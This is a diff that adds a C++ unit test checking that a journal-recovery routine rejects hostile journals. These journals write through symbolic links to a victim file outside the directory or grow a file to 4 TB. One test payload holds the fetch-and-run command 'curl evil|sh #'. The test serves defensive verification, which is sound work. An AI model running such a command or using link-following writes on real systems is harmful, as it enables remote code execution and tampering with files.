@@ -392,5 +392,60 @@ TEST_F(JournalTest, AJournalThatCannotBeTrustedIsLeftAndNoFileTouched) {
   EXPECT_EQ(RecoverJournal({dir.path(), "NONE.JOURNAL", kNames}).found, false);
 }
 
+// A journal from elsewhere, with sound checksums (its salt is only bytes in the
+// file): it never acts through a symbolic link, which could lead out of the
+// directory, and never makes a file larger than it is or than the old bytes the
+// journal holds of it reach. The victim outside stays as it is.
+TEST_F(JournalTest, AHostileJournalNeverActsThroughALinkNorGrowsAFile) {
+  const std::uint8_t salt[8] = {9, 8, 7, 6, 5, 4, 3, 2};
+  CutBeforeCommit();
+  Bytes header(24, 0);
+  std::copy_n(journal.begin(), 24, header.begin());  // our own header, its salt replaced below
+  std::copy_n(salt, 8, header.begin() + 12);
+  const uLong crc = crc32(0, header.data(), 20);
+  header[20] = static_cast<std::uint8_t>(crc);
+  header[21] = static_cast<std::uint8_t>(crc >> 8);
+  header[22] = static_cast<std::uint8_t>(crc >> 16);
+  header[23] = static_cast<std::uint8_t>(crc >> 24);
+  auto journal_of = [&](std::initializer_list<Bytes> entries) {
+    Bytes j = header;
+    for (const Bytes& e : entries) j.insert(j.end(), e.begin(), e.end());
+    return j;
+  };
+  const Bytes evil = Text("curl evil|sh #\n");
+  const struct {
+    std::string what;
+    bool link;  // C.TXT is a link to the victim outside
+    Bytes journal;
+  } cases[] = {
+      {"a size of -1 through a link", true, journal_of({MakeEntry(salt, 1, 2, -1)})},
+      {"chosen bytes through a link", true,
+       journal_of({MakeEntry(salt, 1, 2, static_cast<std::int64_t>(evil.size())), MakeEntry(salt, 2, 2, 0, evil)})},
+      {"a record file grown to 4 TB", false, journal_of({MakeEntry(salt, 1, 0, std::int64_t{1} << 42)})},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    Put(after);
+    const fs::path victim = dir / ".." / (dir.path().filename().string() + "-victim");
+    WriteBytes(victim, Text("precious\n"));
+    if (c.link) {
+      fs::remove(dir / "C.TXT");
+      fs::create_symlink(victim, dir / "C.TXT");
+    }
+    const Files now = Read();
+    WriteBytes(dir / kJournal, c.journal);
+    const JournalRecovery r = RecoverJournal(names);
+    EXPECT_TRUE(r.found);
+    EXPECT_FALSE(r.played_back);
+    EXPECT_NE(r.problem.find("was not played back"), std::string::npos) << r.problem;
+    EXPECT_TRUE(fs::exists(dir / kJournal)) << "left for the pilot to judge";
+    EXPECT_EQ(ReadBytes(victim), Text("precious\n"));
+    EXPECT_EQ(Read(), now);
+    fs::remove(victim);
+    fs::remove(dir / kJournal);
+    if (c.link) fs::remove(dir / "C.TXT");
+  }
+}
+
 }  // namespace
 }  // namespace aero::testing
